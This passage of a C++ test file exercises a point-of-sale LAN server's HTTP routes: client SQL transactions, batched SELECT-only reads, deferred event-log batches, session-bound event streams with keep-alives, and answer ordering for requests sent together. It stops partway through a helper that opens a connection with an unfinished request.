// The server's data, stream and media routes over HTTP, on a server built
// directly over a test schema: notices and events in order per source, the
// event stream's keep-alive and its ends, client transactions, batched
// reads, event batches recording only deferred writes, and media.
#include "server/routes.h"

#include "../db_crypto/custody_fixture.h"
#include "lan_fixture.h"
#include "lib/services/base64.h"
#include "lib/services/compression.h"
#include "lib/services/digest.h"
#include "lib/services/image.h"
#include "lib/services/media.h"
#include "server/client_tx.h"
#include "server/compression_rule.h"
#include "server/auth.h"
#include "server_schema.h"

#include <httplib.h>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <fstream>
#include <future>

namespace {

using namespace std::chrono_literals;
using namespace std::string_literals;
using qm::server::Json;
namespace server = qm::server;
using qm::testing::exec_on_writer;
using qm::testing::rows_of;
using qm::testing::TempDir;


// An open event stream read from a raw socket.
class Stream {
public:
    // The request is sent whole, and the reply is left for read_for to collect. The token travels
    // in the query string, where the stream route takes it. A fatal gtest assertion cannot be used
    // in a constructor, so a failed connect is only recorded and the test goes on.
    Stream(int port, const std::string& token) {
        sock_ = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_port = htons(static_cast<std::uint16_t>(port));
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        EXPECT_EQ(::connect(sock_, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
        const std::string req = "GET /api/events?token=" + token + " HTTP/1.1\r\nHost: x\r\n\r\n";
        ::send(sock_, req.data(), req.size(), 0);
    }
    // Closing the socket is also how a test leaves a stream that is still open: the server sees
    // the client go away.
    ~Stream() { ::close(sock_); }
    // Everything received within the time; stops early once `until` was seen.
    std::string read_for(std::chrono::milliseconds time, const std::string& until = "") {
        // The deadline is fixed once, so data arriving in many small pieces cannot stretch the
        // wait.
        const auto end = std::chrono::steady_clock::now() + time;
        // The search covers all text kept since the connection opened, because got_ is never
        // cleared. A text that came in an earlier call therefore ends this one at once, without
        // reading more.
        while (std::chrono::steady_clock::now() < end && (until.empty() || got_.find(until) == std::string::npos)) {
            pollfd p{sock_, POLLIN, 0};
            const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(end - std::chrono::steady_clock::now());
            // The time can run out between the loop's test and this line. A negative timeout would
            // make poll wait without limit, so the rest is held at zero or above. A timeout leaves
            // closed_ false, which is how a quiet stream differs from an ended one.
            if (::poll(&p, 1, static_cast<int>(std::max<std::int64_t>(left.count(), 0))) <= 0) break;
            char buf[4096];
            const ssize_t n = ::recv(sock_, buf, sizeof buf, 0);
            // Zero means the server closed in good order and a negative count means an error; both
            // count as the end of the stream.
            if (n <= 0) {
                closed_ = true;
                break;
            }
            got_.append(buf, static_cast<std::size_t>(n));
        }
        return got_;
    }
    // The data lines received so far, in order.
    std::vector<std::string> notices() const {
        std::vector<std::string> out;
        // "data: " is 6 characters long. For `data: {"table":"t0"}` found at 0, the line break is
        // at 20, so 20 - 0 - 6 = 14 characters are taken from position 6. Chunk sizes and
        // keep-alives between the notices are skipped because they hold no "data: ". A last line
        // still without its line break is returned as far as it came.
        for (std::size_t at = got_.find("data: "); at != std::string::npos; at = got_.find("data: ", at + 1))
            out.push_back(got_.substr(at + 6, got_.find('\n', at) - at - 6));
        return out;
    }
    bool closed() const { return closed_; }

private:
    int sock_ = -1;
    std::string got_;
    bool closed_ = false;
};

// Fixture that runs a real server on a loopback port over a fresh database file. Tests speak to it
// over HTTP and then check the database through ctx->db, and the events through `emitted`, without
// passing through the routes under test.
struct Routes : ::testing::Test {
    TempDir dir;
    // The sessions in `auth` read their time from this clock, whose counter is shared with every
    // clock it hands out. A test makes a session expire by advancing it instead of waiting.
    qm::testing::FakeClock fake;
    std::shared_ptr<qm::AuthState> auth = std::make_shared<qm::AuthState>(fake.clock());
    // The receiver that comes with the channel is dropped here; streams and tests get their own
    // through subscribe().
    qm::Broadcast<qm::ChangeNotice>::Sender sender = qm::Broadcast<qm::ChangeNotice>::channel(256).first;
    std::shared_ptr<server::LanContext> ctx = std::make_shared<server::LanContext>();
    std::unique_ptr<server::LanHttpServer> http;
    int port = qm::testing::free_loopback_port();
    std::mutex emitted_mutex;
    std::vector<std::string> emitted;  // "event payload"
    std::string token;

    void SetUp() override {
        auto db = server::open_server_db(dir / "quillmer.db", std::string(64, 'd'));
        ASSERT_TRUE(db) << db.error();
        exec_on_writer(**db, qm::testing::kServerTestSchema);
        // The tests count on these rows: stock s1 starts at 10, and c1 is the one customer.
        // Changing them changes the expected numbers in the batch, lock and access tests.
        exec_on_writer(**db, "INSERT INTO businesses VALUES ('b1', 'Shop', NULL);"
                             "INSERT INTO customers VALUES ('c1', 'b1', 'Bilal');"
                             "INSERT INTO stocks VALUES ('s1', 'b1', 'v1', 10);");
        ctx->db = *db;
        ctx->auth = auth;
        ctx->business_name = "Shop";
        ctx->server_pin = std::make_shared<qm::ServerState::PinSlot>();
        // The server sends on the same channel as the fixture's sender, so a test that subscribes
        // here receives what the event stream receives.
        ctx->change_sender = sender;
        ctx->data_dir = dir.path;
        // Ten seconds of keep-alive is longer than the reads in these tests, so no keep-alive
        // appears unless a test shortens the first value.
        ctx->stream_timing = server::StreamTiming{10'000ms, 20ms};
        // The server calls this from its own threads while the test thread reads the list, hence
        // the mutex. It captures `this`, so the server has to be stopped before the fixture goes.
        ctx->emit = [this](const std::string& event, const Json& payload) {
            std::lock_guard lock(emitted_mutex);
            emitted.push_back(event + " " + payload.dump());
        };
        http = std::make_unique<server::LanHttpServer>(ctx);
        // bind gives back something that tests true when it fails. The port was free when it was
        // looked up but was not kept, so another process may have taken it since; that shows up
        // here, before any request is made.
        ASSERT_FALSE(http->bind(port));
        http->start();
        token = pair("127.0.0.1", "till-2");
    }
    // Stopping comes before the members are destroyed. `emitted` and its mutex are declared after
    // `http` and would otherwise go first, while a server thread might still be calling emit. Some
    // tests stop the server themselves, so stop() has to bear a second call.
    void TearDown() override { http->stop(); }

    std::string pair(const std::string& address, const std::string& device) {
        return *server::issue_session_token(*auth, address, device, std::nullopt);
    }
    // Each call uses a new client and so a new connection; whatever must last between calls, such
    // as an open transaction, hangs on the token and not on the connection. An empty `as` means
    // the fixture's own session. Without an answer the result tests false and must not be
    // dereferenced.
    httplib::Result post(const std::string& path, const Json& body, const std::string& as = "") {
        httplib::Client c("127.0.0.1", port);
        httplib::Headers h;
        h.emplace("Authorization", "Bearer " + (as.empty() ? token : as));
        return c.Post(path.c_str(), h, body.dump(), "application/json");
    }
    httplib::Result get(const std::string& path, const std::string& as = "") {
        httplib::Client c("127.0.0.1", port);
        return c.Get(path.c_str(), {{"Authorization", "Bearer " + (as.empty() ? token : as)}});
    }
    // Empties the list as it reads it, so each check sees just the events since the last one.
    // Tests call it right after a reply and expect the events to be there, so the server has to
    // emit before it answers.
    std::vector<std::string> take_emitted() {
        std::lock_guard lock(emitted_mutex);
        return std::exchange(emitted, {});
    }
    // With no answer this gives a JSON text instead of touching an empty result, so a comparison
    // fails with "no answer" in its message.
    Json body(const httplib::Result& r) { return r ? Json::parse(r->body) : Json("no answer"); }
};

TEST_F(Routes, NoticesAndEventsFollowEachSourceInOrder) {
    Stream stream(port, token);
    // Waits for the stream to be open before the first write. A write made earlier could send its
    // notice before the stream listens, and the list checked at the end would be one short.
    stream.read_for(300ms, "\r\n\r\n");  // the reply's head
    auto tx = body(post("/api/tx/begin", Json::object()));
    ASSERT_EQ(tx, Json::parse(R"({"tx_id":1})"));
    for (const char* sql : {"UPDATE stocks SET qty = qty - 1 WHERE id = 's1'",
                            "INSERT INTO orders (id, business_id) VALUES ('o1', 'b1')",
                            "UPDATE customers SET name = 'Ali' WHERE id = 'c1'"})
        ASSERT_EQ(post("/api/tx/run", {{"tx_id", 1}, {"sql", sql}, {"params", Json::array()}, {"method", "run"}})->status,
                  200);
    EXPECT_EQ(body(post("/api/tx/commit", {{"tx_id", 1}})), Json::parse(R"({"ok":true})"));
    // Three writes in a transaction give three db:change events, in the order they ran, but a
    // single sync:local-captured for the commit, and that one names no table.
    EXPECT_EQ(take_emitted(), (std::vector<std::string>{R"(db:change {"table":"stocks"})",
                                                        R"(db:change {"table":"orders"})",
                                                        R"(db:change {"table":"customers"})",
                                                        "sync:local-captured {}"}));
    // One write outside a transaction. Not deferred, it is captured at once and its
    // sync:local-captured names the table; deferred, it gives db:change alone, since nothing has
    // been captured yet.
    auto q = [&](const std::string& sql, bool defer) {
        return post("/api/query", {{"sql", sql}, {"params", Json::array()}, {"method", "run"}, {"defer_capture", defer}});
    };
    ASSERT_EQ(q("UPDATE customers SET name = 'Sana' WHERE id = 'c1'", false)->status, 200);
    EXPECT_EQ(take_emitted(), (std::vector<std::string>{R"(db:change {"table":"customers"})",
                                                        R"(sync:local-captured {"table":"customers"})"}));
    ASSERT_EQ(q("UPDATE stocks SET qty = 3 WHERE id = 's1'", true)->status, 200);
    EXPECT_EQ(take_emitted(), (std::vector<std::string>{R"(db:change {"table":"stocks"})"}));
    // The quantity may not go below zero, so the database rejects the write and the route answers
    // 500.
    ASSERT_EQ(q("UPDATE stocks SET qty = -1 WHERE id = 's1'", false)->status, 500);
    EXPECT_EQ(take_emitted(), std::vector<std::string>{}) << "a failed write announces nothing";

    // No text to stop at is given, so the full half second is read and a surplus notice would be
    // caught too. Five are expected: three from the transaction and two from the single writes,
    // none from the failed one.
    stream.read_for(500ms);
    EXPECT_EQ(stream.notices(),
              (std::vector<std::string>{R"({"table":"stocks","type":"change"})", R"({"table":"orders","type":"change"})",
                                        R"({"table":"customers","type":"change"})",
                                        R"({"table":"customers","type":"change"})",
                                        R"({"table":"stocks","type":"change"})"}));
    // The commit captured the three writes as one row of the client's device.
    EXPECT_EQ(rows_of(*ctx->db, "SELECT device_id, entity_type, json_array_length(payload, '$.statements') "
                                "FROM event_log ORDER BY rowid"),
              Json::parse(R"([["till-2","stocks",3],["till-2","customers",1]])"));
}

TEST_F(Routes, TheStreamSendsKeepAlivesAndEndsWithItsSession) {
    {
        // Set in the shared context before the stream opens. Reading for 400 ms leaves room for
        // two keep-alives at 150 ms apart.
        ctx->stream_timing.keep_alive = 150ms;
        Stream stream(port, token);
        const std::string got = stream.read_for(400ms);
        EXPECT_NE(got.find("text/event-stream"), std::string::npos);
        // One HTTP chunk as it goes over the wire: the size 3, then a colon and two line feeds,
        // then the chunk's closing line break. In an event stream a line beginning with a colon is
        // a comment, so a client gets no event from it and notices() stays empty.
        EXPECT_NE(got.find("3\r\n:\n\n\r\n"), std::string::npos) << got;
        EXPECT_EQ(stream.notices().size(), 0u);
        EXPECT_FALSE(stream.closed());
        ctx->stream_timing.keep_alive = 10'000ms;
    }
    struct Case {
        const char* what;
        std::function<void()> end_session;
    };
    // The order matters: stopping the server comes last, because no further stream could be opened
    // after it. The first case moves the fake clock by 86,400 seconds, one day, and so needs no
    // waiting.
    const std::vector<Case> cases = {
        {"the session expires", [&] { fake.advance(86'400s); }},
        {"its address pairs again", [&] { pair("127.0.0.1", "till-2"); }},
        {"the server stops", [&] { http->stop(); }},
    };
    for (const auto& c : cases) {
        // The case before has ended the previous session, so each round pairs anew. Checking that
        // the stream is open before ending its session shows that the close seen afterwards comes
        // from that ending.
        token = pair("127.0.0.1", "till-2");
        Stream stream(port, token);
        stream.read_for(300ms, "\r\n\r\n");
        ASSERT_FALSE(stream.closed()) << c.what;
        c.end_session();
        // The keep-alive is back at ten seconds, so a close within these two cannot be owed to a
        // keep-alive write; the server has to notice the end of the session while the stream is
        // silent.
        stream.read_for(2s);
        EXPECT_TRUE(stream.closed()) << c.what;
    }
}

// The stream route has its own wording for a missing token, "Missing token", where the transaction
// routes answer "Missing authorization token". Both replies are compared as whole texts, so a
// change of wording breaks the test.
TEST_F(Routes, TheStreamRefusesMissingAndUnknownTokens) {
    httplib::Client c("127.0.0.1", port);
    auto missing = c.Get("/api/events");
    EXPECT_EQ(missing->status, 401);
    EXPECT_EQ(missing->body, R"({"error":"Missing token"})");
    auto unknown = c.Get("/api/events?token=nobody");
    EXPECT_EQ(unknown->status, 401);
    EXPECT_EQ(unknown->body, R"({"error":"Unauthorized"})");
}

// Runs the stream's loop directly on a channel, with no server or socket. Everything is sent
// before the loop starts reading, so whether the reader has fallen too far behind depends on the
// count alone and not on timing.
TEST(EventStreamTest, AStreamOverTheChannelsRoomBehindEnds) {
    for (const std::size_t sent : {std::size_t{256}, std::size_t{257}}) {
        // The channel has room for 256 notices. With 256 waiting, the reader can still get them
        // all; the 257th pushes the oldest out, and the reader has lost one.
        auto [tx, first] = qm::Broadcast<qm::ChangeNotice>::channel(256);
        auto rx = tx.subscribe();
        for (std::size_t i = 0; i < sent; ++i) tx.send(server::change_notice("t" + std::to_string(i)));
        std::vector<std::string> written;
        // The first function takes the bytes to send and returns true to go on. The second says
        // whether the session still lives: it turns false once `sent` pieces are written, which is
        // what ends the loop when nothing was lost. With 257 sent, the loop ends before a single
        // write, so the client never gets a list with a gap in it.
        const auto end = server::pump_event_stream(
            rx,
            [&](std::string_view bytes) {
                written.emplace_back(bytes);
                return true;
            },
            [&] { return written.size() < sent; }, server::StreamTiming{10'000ms, 10ms});
        if (sent == 256) {
            EXPECT_EQ(end, server::StreamEnd::SessionEnded);
            ASSERT_EQ(written.size(), 256u);
            EXPECT_EQ(written.front(), "data: {\"table\":\"t0\",\"type\":\"change\"}\n\n");
        } else {
            EXPECT_EQ(end, server::StreamEnd::Lagged) << "notices were lost: the client must reload";
            EXPECT_EQ(written.size(), 0u);
        }
    }
    // The quote and the line break inside the name are escaped. A raw line break would split the
    // notice into two lines of the event stream.
    EXPECT_EQ(server::change_notice("a\"b\nc"), R"({"table":"a\"b\nc","type":"change"})");
}

// Walks one transaction through begin, run and commit, with attempts from outside in between. The
// ids are exact because each test has a fresh server, where the first transaction gets 1.
TEST_F(Routes, TransactionEndpoints) {
    httplib::Client anonymous("127.0.0.1", port);
    auto no_token = anonymous.Post("/api/tx/begin", "{}", "application/json");
    EXPECT_EQ(no_token->status, 401);
    EXPECT_EQ(no_token->body, R"({"error":"Missing authorization token"})");
    ASSERT_EQ(body(post("/api/tx/begin", Json::object())), Json::parse(R"({"tx_id":1})"));
    const std::string insert = "INSERT INTO orders (id, business_id) VALUES ('o1', 'b1')";
    // With "run" the rows hold the count of changed rows, here [[1]], and the table written is
    // named.
    EXPECT_EQ(body(post("/api/tx/run", {{"tx_id", 1}, {"sql", insert}, {"params", Json::array()}, {"method", "run"}})),
              Json::parse(R"({"rows":[[1]],"table":"orders"})"));
    // The same kind of write sent as "all" takes effect, as the total of 5 read after the commit
    // shows, but its reply has no rows and names no table.
    EXPECT_EQ(body(post("/api/tx/run", {{"tx_id", 1}, {"sql", "UPDATE orders SET total_cents = 5"},
                                        {"params", Json::array()}, {"method", "all"}})),
              Json::parse(R"({"rows":[],"table":null})"));
    const std::string other = pair("127.0.0.9", "till-9");
    // A transaction belongs to the session that began it. Another session using its id gets the
    // same answer as for an id that is not open, so it can neither write into the transaction nor
    // commit it.
    for (const char* path : {"/api/tx/run", "/api/tx/commit"}) {
        auto r = post(path, {{"tx_id", 1}, {"sql", "DELETE FROM orders"}, {"params", Json::array()}, {"method", "run"}},
                      other);
        EXPECT_EQ(r->status, 500) << path;
        EXPECT_EQ(r->body, R"({"error":"transaction 1 is not open"})") << path;
    }
    // Rolling back an id that was never given out is answered ok, so a client may roll back
    // without knowing whether the transaction still exists.
    EXPECT_EQ(body(post("/api/tx/rollback", {{"tx_id", 7}})), Json::parse(R"({"ok":true})"));
    // Subscribing after the writes leaves out whatever was sent before, so what arrives next
    // belongs to the commit.
    auto notices = sender.subscribe();
    EXPECT_EQ(body(post("/api/tx/commit", {{"tx_id", 1}, {"tables", {"orders", "orders"}}})),
              Json::parse(R"({"ok":true})"));
    // The commit listed "orders" twice and two notices come, so repeated names are not merged. The
    // third recv waits 20 ms and must come back empty.
    EXPECT_EQ(notices.recv(1s).value, R"({"table":"orders","type":"change"})");
    EXPECT_EQ(notices.recv(1s).value, R"({"table":"orders","type":"change"})");
    EXPECT_FALSE(notices.recv(20ms).value);
    EXPECT_EQ(rows_of(*ctx->db, "SELECT total_cents FROM orders"), Json::parse("[[5]]"));
    auto gone = post("/api/tx/run", {{"tx_id", 1}, {"sql", "SELECT 1"}, {"params", Json::array()}, {"method", "all"}});
    EXPECT_EQ(gone->body, R"({"error":"transaction 1 is not open"})");
}

// Every write a counter sends beside another counter's transaction waits its
// turn for the write lock, and the holder yields to it: none fails at once
// with "database is locked", and nothing of the holder's work stays.
TEST_F(Routes, ACountersWriteWaitsForAnotherCountersTransactionAndGoesThrough) {
    server::TxReaper reaper(ctx->db);
    const std::string holder = pair("127.0.0.9", "till-9");
    auto write = [](const std::string& sql, const char* method, bool defer) {
        return Json{{"sql", sql}, {"params", Json::array()}, {"method", method}, {"defer_capture", defer}};
    };
    struct Case {
        const char* how;
        Json body;
    };
    // The four cases reach the write lock in different ways: captured at once, deferred, sent with
    // the method meant for reads, and into a table that is not captured. Their ids w1 to w4 show
    // afterwards which ones went through.
    const std::vector<Case> cases = {
        {"a captured write", write("INSERT INTO customers (id, business_id, name) VALUES ('w1', 'b1', 'Sana')", "run", false)},
        {"a deferred write", write("INSERT INTO customers (id, business_id, name) VALUES ('w2', 'b1', 'Omar')", "run", true)},
        {"a write sent as a read", write("INSERT INTO customers (id, business_id, name) VALUES ('w3', 'b1', 'Hina')", "all", false)},
        {"an uncaptured write", write("INSERT INTO audit_logs (note) VALUES ('w4')", "run", false)},
    };
    for (const auto& c : cases) {
        // Each round needs a new transaction, since the write of the round before ended the last
        // one. Its update of c1 takes the write lock, so the request that follows finds the lock
        // held.
        const Json id = body(post("/api/tx/begin", Json::object(), holder))["tx_id"];
        ASSERT_TRUE(id.is_number()) << c.how;
        ASSERT_EQ(body(post("/api/tx/run", {{"tx_id", id}, {"sql", "UPDATE customers SET name = 'held' WHERE id = 'c1'"},
                                            {"params", Json::array()}, {"method", "run"}},
                            holder))["table"],
                  "customers")
            << c.how;
        // This call waits until the holder has given way and returns after its own write is done.
        // It must end in 200 and not in a lock error.
        auto r = post("/api/query", c.body);
        ASSERT_TRUE(r) << c.how;
        EXPECT_EQ(r->status, 200) << c.how << ": " << r->body;
        // The holder finds out at its next statement: its transaction is no longer open, in the
        // same words as for an unknown id.
        auto after = post("/api/tx/run", {{"tx_id", id}, {"sql", "SELECT 1"}, {"params", Json::array()}, {"method", "all"}},
                          holder);
        EXPECT_EQ(body(after)["error"], server::not_open_text(id.get<std::uint64_t>())) << c.how;
    }
    // All three customers from the waiting side are stored, while c1 has kept its first name, so
    // the holder's update was undone in each of the four rounds.
    EXPECT_EQ(rows_of(*ctx->db, "SELECT id FROM customers ORDER BY id"), Json::parse(R"([["c1"],["w1"],["w2"],["w3"]])"));
    EXPECT_EQ(rows_of(*ctx->db, "SELECT name FROM customers WHERE id = 'c1'"), Json::parse(R"([["Bilal"]])"));
    EXPECT_EQ(rows_of(*ctx->db, "SELECT note FROM audit_logs"), Json::parse(R"([["w4"]])"));
}

// Requests written on one connection all at once, before any answer: the
// bodies of the answers, in the order they came.
std::vector<Json> sent_together(int port, const std::string& token, const std::vector<std::pair<std::string, Json>>& requests) {
    const int sock = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_port = htons(static_cast<std::uint16_t>(port));
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    EXPECT_EQ(::connect(sock, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
    std::string out;
    // All requests go into one text and are sent in one call, so later ones can reach the server
    // while it still works on the first.
    for (const auto& [path, body] : requests) {
        const std::string text = body.dump();
        out += "POST " + path + " HTTP/1.1\r\nHost: x\r\nAuthorization: Bearer " + token +
               "\r\nContent-Type: application/json\r\nContent-Length: " + std::to_string(text.size()) + "\r\n\r\n" + text;
    }
    EXPECT_EQ(::send(sock, out.data(), out.size(), 0), static_cast<ssize_t>(out.size()));
    std::string got;
    std::vector<Json> answers;
    const auto end = std::chrono::steady_clock::now() + 10s;
    while (answers.size() < requests.size() && std::chrono::steady_clock::now() < end) {
        // Takes every whole answer received so far.
        for (;;) {
            // An answer is complete when its head has ended and the announced number of body bytes
            // is there. With the head ending at 100 and a length of 25, the body runs from 104 to
            // 129; those 129 bytes are removed and what follows stays as the start of the next
            // answer.
            const std::size_t head_end = got.find("\r\n\r\n");
            if (head_end == std::string::npos) break;
            const std::size_t length_at = got.find("Content-Length: ");
            // A length found behind this head would belong to a later answer, so it is not used
            // for this one.
            if (length_at == std::string::npos || length_at > head_end) break;
            const std::size_t length = std::stoul(got.substr(length_at + 16));
            if (got.size() < head_end + 4 + length) break;
            answers.push_back(Json::parse(got.substr(head_end + 4, length)));
            got.erase(0, head_end + 4 + length);
        }
        if (answers.size() == requests.size()) break;
        pollfd p{sock, POLLIN, 0};
        // One second of silence is not the end: the outer loop tries again until its ten seconds
        // are over.
        if (::poll(&p, 1, 1000) <= 0) continue;
        char buf[4096];
        const ssize_t n = ::recv(sock, buf, sizeof buf, 0);
        // On a close or an error the answers so far are returned. The caller compares their number
        // with what it sent, so a missing one is noticed there.
        if (n <= 0) break;
        got.append(buf, static_cast<std::size_t>(n));
    }
    ::close(sock);
    return answers;
}

// Each read depends on the write just before it: the count is 1 only after the insert, the total 7
// only after the update. A server answering out of order, or running two of these at once, would
// give other rows. The query outside the transaction, answered 42, has to keep its place in the
// line too.
TEST_F(Routes, RequestsSentTogetherOnOneConnectionAreAnsweredInTheOrderSent) {
    const Json begun = body(post("/api/tx/begin", Json::object()));
    const auto id = begun["tx_id"].get<std::uint64_t>();
    auto run = [id](const std::string& sql, const char* method) {
        return std::pair<std::string, Json>{"/api/tx/run", {{"tx_id", id}, {"sql", sql}, {"params", Json::array()}, {"method", method}}};
    };
    const auto answers = sent_together(
        port, token,
        {run("INSERT INTO orders (id, business_id) VALUES ('p1', 'b1')", "run"),
         run("SELECT count(*) FROM orders WHERE id = 'p1'", "all"),
         run("UPDATE orders SET total_cents = 7 WHERE id = 'p1'", "run"),
         run("SELECT total_cents FROM orders WHERE id = 'p1'", "all"),
         {"/api/query", {{"sql", "SELECT 41 + 1"}, {"params", Json::array()}, {"method", "all"}}},
         run("SELECT id FROM orders WHERE total_cents = 7", "all")});
    ASSERT_EQ(answers.size(), 6u);
    EXPECT_EQ(answers[0]["table"], "orders");
    EXPECT_EQ(answers[1]["rows"], Json::parse("[[1]]"));
    EXPECT_EQ(answers[2]["table"], "orders");
    EXPECT_EQ(answers[3]["rows"], Json::parse("[[7]]"));
    EXPECT_EQ(answers[4]["rows"], Json::parse("[[42]]"));
    EXPECT_EQ(answers[5]["rows"], Json::parse(R"([["p1"]])"));
    // The commit arrives over a different connection than the statements did, which works because
    // the transaction is tied to the session.
    EXPECT_EQ(body(post("/api/tx/commit", {{"tx_id", id}})), Json::parse(R"({"ok":true})"));
    EXPECT_EQ(rows_of(*ctx->db, "SELECT total_cents FROM orders WHERE id = 'p1'"), Json::parse("[[7]]"));
}

TEST_F(Routes, BatchedReads) {
    auto batch = [&](std::vector<std::string> sqls) {
        Json queries = Json::array();
        for (auto& s : sqls) queries.push_back({{"sql", s}, {"params", Json::array()}});
        return post("/api/query-batch", {{"queries", queries}});
    };
    // 64 statements are the most a batch may hold; the same list with one more is refused as a
    // whole with 400.
    std::vector<std::string> many(64, "SELECT qty FROM stocks WHERE id = 's1'");
    auto ok = body(batch(many));
    ASSERT_EQ(ok["results"].size(), 64u);
    for (const auto& item : ok["results"]) EXPECT_EQ(item, Json::parse(R"({"rows":[[10]]})"));
    many.push_back(many.front());
    auto too_many = batch(many);
    EXPECT_EQ(too_many->status, 400);
    EXPECT_EQ(too_many->body, R"({"error":"Too many queries in batch"})");

    // Made longer than 120 characters on purpose, so that the check of the log line also shows
    // that the text is cut there and does not fill the log.
    const std::string update = "UPDATE stocks SET qty = 0 WHERE id = 's1' -- " + std::string(200, 'x');
    // The server runs inside the test process, so its messages on the error stream can be captured
    // here.
    testing::internal::CaptureStderr();
    // Two good reads stand before the update, yet no results come back: the whole batch is checked
    // before anything runs. The lower-case "select 2" is not the reason, as the mixed-case read
    // further down is accepted.
    auto refused = batch({"SELECT 1", "select 2", update, "SELECT 3"});
    const std::string err = testing::internal::GetCapturedStderr();
    EXPECT_EQ(refused->status, 400);
    EXPECT_EQ(refused->body, R"({"error":"query-batch accepts SELECT statements only"})");
    EXPECT_EQ(err, "[server] /api/query-batch rejected a non-SELECT statement: " + update.substr(0, 120) + "\n");
    EXPECT_EQ(rows_of(*ctx->db, "SELECT qty FROM stocks"), Json::parse("[[10]]")) << "nothing of the batch ran";
    // Refused although it only reads: a batch takes statements whose text begins with SELECT,
    // after blanks and in either case, and this one begins with WITH.
    EXPECT_EQ(batch({"WITH x AS (SELECT 1) SELECT * FROM x"})->status, 400);

    // A statement that fails while running does not spoil the batch. Its error takes its place in
    // the results, and the next statement is still answered.
    auto mixed = body(batch({"SELECT * FROM missing_table", "\n  SeLeCt name FROM customers"}));
    ASSERT_EQ(mixed["results"].size(), 2u);
    EXPECT_NE(mixed["results"][0]["error"].get<std::string>().find("no such table"), std::string::npos);
    EXPECT_EQ(mixed["results"][1], Json::parse(R"({"rows":[["Bilal"]]})"));
    EXPECT_EQ(body(batch({})), Json::parse(R"({"results":[]})"));

    // Each answer of a batch is, to the byte, what the statement sent alone
    // answers, failures and refusals in the middle included.
    const std::vector<std::pair<std::string, Json>> table = {
        {"SELECT qty FROM stocks WHERE id = ?", Json::array({"s1"})},
        {"SELECT * FROM missing_table", Json::array()},
        {"SELECT ?, ?, ?, ?", Json::array({1.5, "Zo\xC3\xAB \xE2\x9C\x93", nullptr, -7})},
        {"SELECT 1; SELECT 2", Json::array()},
        {"SELECT CAST(x'ff41' AS TEXT), 9e999", Json::array()},
        {"SELECT name FROM customers WHERE business_id = ?", Json::array({"b1"})},
    };
    Json queries = Json::array();
    std::string joined;
    for (const auto& [sql, params] : table) {
        queries.push_back({{"sql", sql}, {"params", params}});
        // Sends the statement alone, as the model for its part of the batch. The raw bodies are
        // joined with commas, so the comparison below also covers number forms, escapes and odd
        // bytes that parsing would smooth over.
        auto one = post("/api/query", {{"sql", sql}, {"params", params}, {"method", "all"}});
        ASSERT_TRUE(one);
        joined += (joined.empty() ? "" : ",") + one->body;
    }
    auto together = post("/api/query-batch", {{"queries", queries}});
    ASSERT_TRUE(together);
    EXPECT_EQ(together->status, 200);
    EXPECT_EQ(together->body, "{\"results\":[" + joined + "]}");
    // Makes sure the table really held a failing and a refused statement; without both, equal
    // texts would prove less than the test claims.
    EXPECT_NE(joined.find("no such table"), std::string::npos) << joined;
    EXPECT_NE(joined.find(server::kMoreThanOneStatement), std::string::npos) << joined;
}

TEST_F(Routes, AnEventBatchRecordsOnlyWritesThisSessionDeferredAndEachOnce) {
    const Json update = {{"sql", "UPDATE stocks SET qty = qty - ? WHERE id = ?"}, {"params", {1, "s1"}}};
    const Json movement = {{"sql", "INSERT INTO stock_movements (id, business_id, qty_delta) VALUES (?, ?, ?)"},
                           {"params", {"m1", "b1", -1}}};
    // Both writes run deferred: they change the tables at once but leave the event log empty until
    // a batch names them.
    for (const Json& s : {update, movement})
        ASSERT_EQ(post("/api/query", {{"sql", s["sql"]}, {"params", s["params"]}, {"method", "run"},
                                      {"defer_capture", true}})
                      ->status,
                  200);
    EXPECT_EQ(rows_of(*ctx->db, "SELECT count(*) FROM event_log"), Json::parse("[[0]]")) << "deferred";
    take_emitted();
    const std::string other = pair("127.0.0.9", "till-9");
    const Json never_ran = {{"sql", "INSERT INTO orders (id, business_id) VALUES (?, ?)"}, {"params", {"o9", "b1"}}};
    // The same text as the update that ran, but with 2 in place of 1. The parameters are part of
    // what has to match.
    const Json changed = {{"sql", update["sql"]}, {"params", {2, "s1"}}};
    struct Case {
        const char* what;
        Json statements;
        std::string as;
    };
    // A batch has to name this session's deferred writes, with the same text and parameters and in
    // the order they ran. A refusal must also leave those writes available, since the correct
    // batch further down is expected to succeed after all four refusals.
    const std::vector<Case> refused = {
        {"another session's writes", {update, movement}, other},
        {"a statement that never ran", {update, never_ran, movement}, ""},
        {"other parameters", {changed}, ""},
        {"out of order", {movement, update}, ""},
    };
    for (const auto& c : refused) {
        auto r = post("/api/sync/event-batch", {{"statements", c.statements}}, c.as);
        EXPECT_EQ(r->status, 400) << c.what;
        EXPECT_EQ(rows_of(*ctx->db, "SELECT count(*) FROM event_log"), Json::parse("[[0]]")) << c.what;
    }
    EXPECT_EQ(take_emitted(), std::vector<std::string>{});
    EXPECT_EQ(body(post("/api/sync/event-batch", {{"statements", {update, movement}}})), Json::parse(R"({"ok":true})"));
    EXPECT_EQ(take_emitted(), std::vector<std::string>{"sync:local-captured {}"});
    // Two statements become one row, described by the first of them: an UPDATE of stocks, row s1.
    EXPECT_EQ(rows_of(*ctx->db, "SELECT device_id, entity_type, op, entity_id FROM event_log"),
              Json::parse(R"([["till-2","stocks","UPDATE","s1"]])"));
    // Recording uses the deferred writes up, so repeating the same batch finds nothing to match
    // and adds no second row.
    EXPECT_EQ(post("/api/sync/event-batch", {{"statements", {update, movement}}})->status, 400) << "sent twice";
    EXPECT_EQ(rows_of(*ctx->db, "SELECT count(*) FROM event_log"), Json::parse("[[1]]"));
    EXPECT_EQ(body(post("/api/sync/event-batch", {{"statements", Json::array()}})), Json::parse(R"({"ok":true})"));
}

// A connection from `from` whose request's head never ends.
int unfinished_request(const std::string& from, int port) {
    const int s = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in local{};
    local.sin_family = AF_INET;
    ::inet_pton(AF_INET, from.c_str(), &local.sin_addr);
